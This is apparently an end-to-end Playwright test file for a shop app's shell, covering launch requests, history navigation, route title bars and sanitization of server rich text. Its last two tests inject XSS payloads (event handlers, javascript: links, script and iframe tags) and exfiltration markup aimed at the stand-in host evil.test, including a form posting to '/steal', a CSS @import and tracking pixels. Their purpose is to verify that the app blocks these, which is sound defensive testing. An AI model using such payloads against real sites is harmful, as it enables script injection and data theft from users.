/*
 * Drives the built app in a real browser and checks what its shell promises: which request a
 * launch sends, how screens stack against browser history, what bar a route draws, and what rich
 * text from the server may do. The tests share one browser, and each takes its context from
 * phone() and closes it at the end. Observers, request listeners and rewritten replies only see
 * what happens after they are installed, so they are set up before the page is opened. Most checks
 * then read the top screen through topRoute, polling wherever the app changes it asynchronously.
 */
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest'
import type { Browser, Page } from 'playwright-core'
import { ROUTES } from '@/shell/registry'
import { launch, loadedScreen, phone, recordApi, topScreen } from './browser'

const base = inject('baseUrl')
let browser: Browser

beforeAll(async () => {
  browser = await launch()
})
afterAll(async () => {
  // The optional call matters when launch() fails: browser is then still undefined, and the launch
  // error stays the one reported.
  await browser?.close()
})

const top = topScreen
const topRoute = (page: Page) => top(page).getAttribute('data-route')

/**
 * Resolves once a screen counts as loaded, not merely when the document has arrived.
 */
async function openLoaded(page: Page, url: string) {
  await page.goto(url)
  await loadedScreen(page).waitFor()
}

// When the first screen shows its content, by the page's own clock.
const MARK_FIRST_CONTENT = () => {
  // Attributes are observed as well as added nodes, because data-loaded may be set on a frame that
  // is already in the document. Disconnecting after the first hit keeps later screens from
  // overwriting the time.
  new MutationObserver((_, observer) => {
    if (document.querySelector('.screen-frame[data-loaded]')) {
      ;(window as any).__firstContentAt = performance.now()
      observer.disconnect()
    }
  }).observe(document, { attributes: true, childList: true, subtree: true })
}

describe('launch', () => {
  it('makes exactly one API request, with needinit, before the first content', async () => {
    const { context, page } = await phone(browser)
    await page.addInitScript(MARK_FIRST_CONTENT)
    const api = recordApi(page)
    await openLoaded(page, base + '/')
    expect(page.url()).toBe(base + '/h5/3.html#/pages/index/index')
    // requests that had started when the content appeared, by the page's own resource timing
    const before: string[] = await page.evaluate(() => {
      // performance.now() and a resource entry's startTime count from the same time origin, so the
      // two can be compared directly. A request that began before the content appeared counts even
      // if its reply came later.
      const shownAt = (window as any).__firstContentAt as number
      return performance
        .getEntriesByType('resource')
        .filter((e) => e.name.includes('/?s=') && e.startTime <= shownAt)
        .map((e) => new URL(e.name).search.slice(1))
    })
    expect(before).toHaveLength(1)
    // The closing group lets further parameters follow needinit=1, but not a longer value such as
    // needinit=10.
    expect(before[0]).toMatch(/^s=\/ApiIndex\/index&aid=3&platform=app&session_id=&pid=0&needinit=1(&|$)/)
    expect(api[0]).toBe(before[0])

    // the next screen's request comes without needinit, with the session the first reply made
    await page.evaluate(() => (location.hash = '#/pages/my/set'))
    await page.locator('.screen-frame[data-route="/pages/my/set"][data-loaded]').waitFor()
    // (the home's lower blocks may still be drawn and ask for their content meanwhile)
    const linked = api.filter((q) => q.startsWith('s=/ApiIndex/linked'))
    expect(linked).toHaveLength(1)
    // The pattern ends right after pid=0, so any extra parameter, needinit included, would fail
    // it.
    expect(linked[0]).toMatch(/^s=\/ApiIndex\/linked&aid=3&platform=app&session_id=[0-9a-f]{32}&pid=0$/)
    expect(api.slice(1).every((q) => !q.includes('needinit'))).toBe(true)
    await context.close()
  })
})

describe('navigation', () => {
  it('the browser back button goes back, a reload keeps the route, the stack stops at 10', async () => {
    const { context, page } = await phone(browser)
    await openLoaded(page, base + '/h5/3.html')
    for (let i = 1; i <= 12; i++) {
      // Setting the hash inside the page navigates without reloading the document, so the screens
      // opened before stay on the stack.
      await page.evaluate((n) => (location.hash = '#/pages/shop/product?id=' + n), i)
      await page.locator(`.screen-frame[data-route="/pages/shop/product"]`).nth(Math.min(i, 9) - 1).waitFor({ state: 'attached' })
    }
    // The home screen and nine products make ten. From the tenth product on, the new screen takes
    // the place of the top one, so after id=12 the stack is home, 1 to 8, and 12.
    await expect.poll(() => page.locator('.screen-frame').count()).toBe(10)
    expect(page.url()).toMatch(/#\/pages\/shop\/product\?id=12$/)
    // the product screen's registered title gives way to the product's name once it has loaded
    await expect.poll(() => top(page).locator('.nav-title').textContent()).toBe('声波电动牙刷 成人款 长续航')

    await page.goBack()
    await expect.poll(() => page.locator('.screen-frame').count()).toBe(9)
    // Under id=12 lies id=8, since 9, 10 and 11 were each replaced in turn. Nine screens remain:
    // home and products 1 to 8.
    await expect.poll(() => page.url()).toMatch(/id=8$/)

    // the on-screen back control steps history back too
    await top(page).locator('.nav-back').click()
    await expect.poll(() => page.locator('.screen-frame').count()).toBe(8)
    await expect.poll(() => page.url()).toMatch(/id=7$/)

    await page.reload()
    await page.locator('.screen-frame[data-loaded]').waitFor()
    // A reload rebuilds only the screen named in the address; the seven that lay under it are not
    // drawn again.
    expect(await page.locator('.screen-frame').count()).toBe(1)
    expect(await topRoute(page)).toBe('/pages/shop/product')
    expect(page.url()).toMatch(/id=7$/)
    await context.close()
  })
})

describe('browser history', () => {
  it('the first screen takes over the page\'s entry: one back per screen, forward brings it back', async () => {
    const { context, page } = await phone(browser)
    await page.goto('about:blank')
    await openLoaded(page, base + '/h5/3.html')
    const entries = () => page.evaluate(() => history.length)
    // One entry is about:blank, the other the first screen. If the app pushed its start route
    // instead of replacing the entry, this would be 3 and the last back press below would not
    // leave the site.
    expect(await entries()).toBe(2)
    const ad = page.locator('.dp-guanggao__close')
    // isVisible answers at once without waiting, so a home page without the advert goes straight
    // on.
    if (await ad.isVisible().catch(() => false)) await ad.click()
    const card = top(page).locator('.dp-block [data-id="2"]').first()
    await card.scrollIntoViewIfNeeded()
    await card.locator('img').first().click()
    await expect.poll(() => topRoute(page)).toBe('/pages/shop/product')
    expect(await entries()).toBe(3)

    await page.goBack()
    await expect.poll(() => topRoute(page)).toBe('/pages/index/index')
    expect(page.url()).toMatch(/#\/pages\/index\/index$/)
    await page.goForward()
    await expect.poll(() => topRoute(page)).toBe('/pages/shop/product')
    await loadedScreen(page).waitFor()
    expect(page.url()).toMatch(/#\/pages\/shop\/product\?id=2$/)
    expect(await page.locator('.screen-frame').count()).toBe(2)

    await page.goBack()
    await expect.poll(() => topRoute(page)).toBe('/pages/index/index')
    // one more press leaves the site
    await page.goBack()
    await expect.poll(() => page.url()).toBe('about:blank')
    await context.close()
  })
})

// Every frame the host draws, as it was when it appeared: a member-only screen hands over to the
// login screen as soon as its reply arrives, so its bar must be read the moment it is drawn.
const RECORD_FRAMES = () => {
  // The local name and the window property hold the same array, so each push is visible to the
  // test. An init script runs again in every new document, which starts the list afresh per page
  // load.
  const seen: Record<string, unknown>[] = ((window as any).__frames = [])
  new MutationObserver((records) => {
    for (const r of records)
      for (const n of r.addedNodes) {
        // addedNodes holds only the root of each inserted piece, so a frame is recorded when it is
        // itself inserted, not when it arrives nested inside a larger new element.
        if (!(n instanceof HTMLElement) || !n.classList.contains('screen-frame')) continue
        // Plain values are copied out, so the record stays the same when the screen later changes
        // and can be handed from the page to the test.
        seen.push({
          route: n.dataset.route,
          bar: !!n.querySelector('.nav-bar'),
          title: n.querySelector('.nav-title')?.textContent?.trim() ?? null,
          placeholder: n.querySelector('.nav-search input')?.getAttribute('placeholder') ?? null,
          home: !!n.querySelector('.nav-home'),
        })
      }
  }).observe(document, { childList: true, subtree: true })
}

describe('every registered route', () => {
  const WORKERS = 6
  it(`opens all ${ROUTES.length} with the registered title or search bar`, { timeout: 240_000 }, async () => {
    const problems: string[] = []
    // A copy, because the workers empty the queue with shift() and ROUTES must stay whole.
    const queue = [...ROUTES]
    let n = 0
    await Promise.all(
      Array.from({ length: WORKERS }, async () => {
        const { context, page } = await phone(browser)
        await page.addInitScript(RECORD_FRAMES)
        page.on('pageerror', (e) => problems.push('page error: ' + e.message))
        // Checking and taking a route happen in one synchronous shift(), so no two workers get the
        // same one. An empty queue gives undefined, which ends the loop.
        for (let def = queue.shift(); def; def = queue.shift()) {
          // The changing n forces a full page load. Two addresses that differ only after the #
          // would stay in the same document, keep the old __frames and never rerun the init
          // script.
          await page.goto(`${base}/h5/3.html?n=${n++}#${def.path}`)
          const path = def.path
          // The frame is looked up by route because a redirect may already have added another one.
          // A timeout becomes null, so one route that fails to open is listed and the worker
          // carries on.
          const frame = await page
            .waitForFunction((p) => (window as any).__frames.find((f: any) => f.route === p), path, { timeout: 10000 })
            .then((h) => h.jsonValue() as Promise<{ bar: boolean; title: string | null; placeholder: string | null; home: boolean }>)
            .catch(() => null)
          if (!frame) {
            problems.push(path + ': did not open')
            continue
          }
          const win = def.window
          // The order of the cases matters: a route registered without a bar is settled first,
          // then one with a search bar, and only the rest are compared by title, where a missing
          // title and an empty one count as equal.
          if (win.titleNView === false || win.navigationStyle === 'custom') {
            if (frame.bar) problems.push(path + ': has a bar')
          } else if (win.titleNView) {
            if (frame.placeholder !== win.titleNView.searchInput?.placeholder) problems.push(`${path}: placeholder ${frame.placeholder}`)
            if (!frame.home) problems.push(path + ': no home button')
          } else if ((frame.title ?? '') !== (win.navigationBarTitleText ?? '')) {
            problems.push(`${path}: title "${frame.title}"`)
          }
        }
        await context.close()
      }),
    )
    // Comparing the whole list shows every failing route in one run instead of stopping at the
    // first.
    expect(problems).toEqual([])
  })
})

describe('server HTML', () => {
  it('shows text and markup only, and runs nothing it carries', async () => {
    const { context, page } = await phone(browser)
    const errors: string[] = []
    page.on('pageerror', (e) => errors.push(e.message))
    // the home page's reply with one rich-text block that tries every way to run code
    await page.route(
      (url) => url.pathname === '/' && url.search.includes('ApiIndex/index'),
      async (route) => {
        // The real reply is fetched and only parts of it replaced, so the rest of the home page is
        // built from the server's own data.
        const res = await route.fetch()
        const body = await res.json()
        body.pagecontent = [
          {
            id: 'x',
            temp: 'richtext',
            params: {},
            data: [],
            content:
              '<p id="rt" onclick="window.__hit=1">满199减30<b>限时</b></p>' +
              '<img src="data:," onerror="window.__hit=2">' +
              '<a id="bad" href="javascript:window.__hit=3">坏链接</a>' +
              '<svg><g onload="window.__hit=4"></g></svg>' +
              '<iframe src="javascript:parent.__hit=5"></iframe>' +
              '<script>window.__hit=6</script>',
          },
        ]
        body.guanggaopic = ''
        await route.fulfill({ response: res, json: body })
      },
    )
    await openLoaded(page, base + '/h5/3.html')
    const rt = page.locator('.dp-block[data-temp="richtext"] #rt')
    await rt.waitFor()
    expect(await rt.textContent()).toBe('满199减30限时')
    expect(await rt.locator('b').count()).toBe(1)
    // Each snippet above writes its own number to __hit, so a failure tells which one ran: 1 means
    // this click's handler, 3 the link clicked next.
    await rt.click()
    await page.locator('.dp-block[data-temp="richtext"]').getByText('坏链接').click()
    // Something that must not happen cannot be polled for, so late handlers get a short time to
    // show themselves.
    await page.waitForTimeout(300)
    expect(await page.evaluate(() => (window as any).__hit)).toBeUndefined()
    const html = await page.locator('.dp-block[data-temp="richtext"]').innerHTML()
    expect(html).not.toMatch(/onclick|onerror|onload|javascript:|<script|<iframe/i)
    expect(errors).toEqual([])
    await context.close()
  })

  it('cannot navigate, submit, restyle the app or fetch from another host; its links use the router', async () => {
    const { context, page } = await phone(browser)
    const foreign: string[] = []
    page.on('request', (r) => {
      const u = new URL(r.url())
      // Only http and https requests count; data: addresses, for example, never reach a host.
      if (u.protocol.startsWith('http') && u.origin !== base) foreign.push(r.url())
    })
    await page.route(
      (url) => url.pathname === '/' && url.search.includes('ApiIndex/index'),
      async (route) => {
        const res = await route.fetch()
        const body = await res.json()
        body.pagecontent = [
          {
            id: 'x',
            temp: 'richtext',
            params: { bgcolor: 'url(//evil.test/box.png)' },
            data: [],
            content:
              '<style>@import url(https://evil.test/x.css); body { display: none }</style>' +
              '<form id="f" action="https://evil.test/steal"><input name="q" value="1"><button id="go" type="submit">提交</button></form>' +
              '<p id="rt" style="color: rgb(200, 0, 0); background: url(//evil.test/bg.png)">满199减30</p>' +
              '<table background="//evil.test/t.png" bgcolor="url(//evil.test/c)"><tr><td>规则</td></tr></table>' +
              '<img src="https://evil.test/pixel.png"><img id="own" src="/static/img/logo.svg" alt="">' +
              '<div id="cover" style="position: fixed; inset: 0; z-index: 99999; background: rgba(255, 0, 0, 0.3)"></div>' +
              '<img src="/static/img/logo.svg" usemap="#m" width="60" height="60"><map name="m"><area id="hot" shape="rect" coords="0,0,60,60" href="/pages/shop/product?id=2"></map>',
          },
        ]
        body.guanggaopic = ''
        await route.fulfill({ response: res, json: body })
      },
    )
    await openLoaded(page, base + '/h5/3.html')
    const block = page.locator('.dp-block[data-temp="richtext"]')
    await block.locator('#rt').waitFor()
    // complete is also true for an image that failed to load, so naturalWidth is what proves that
    // the picture from the app's own host arrived.
    await expect.poll(() => block.locator('#own').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true)
    expect(await block.locator('form, input, button, style').count()).toBe(0)
    // The colour survives while the url() in the same style attribute must cause no request, which
    // the foreign list checks at the end.
    expect(await block.locator('#rt').evaluate((el) => getComputedStyle(el).color)).toBe('rgb(200, 0, 0)')
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
    // an element placed fixed over everything stays inside the text's own box
    const box = (await block.boundingBox())!
    const cover = (await block.locator('#cover').boundingBox())!
    expect(cover.y).toBeGreaterThanOrEqual(box.y - 1)
    // Fixed against the viewport, the cover would be as tall as the whole screen. The one pixel
    // allows for rounding.
    expect(cover.height).toBeLessThanOrEqual(box.height + 1)
    const tabbar = (await top(page).locator('.van-tabbar').boundingBox())!
    // A hit test at a point 20 pixels into the tab bar and halfway down it: the topmost element
    // there must belong to the bar, not to the cover with its z-index of 99999.
    const under = await page.evaluate(([x, y]) => !!document.elementFromPoint(x, y)?.closest('.van-tabbar'), [tabbar.x + 20, tabbar.y + tabbar.height / 2])
    expect(under).toBe(true)

    // The event is sent straight to the area, without the visibility and position checks that an
    // ordinary click makes.
    await block.locator('#hot').dispatchEvent('click')
    await expect.poll(() => topRoute(page)).toBe('/pages/shop/product')
    expect(new URL(page.url()).origin).toBe(base)
    // Checked last, so that requests made while rendering, clicking and opening the product are
    // all included.
    expect(foreign).toEqual([])
    await context.close()
  })
})
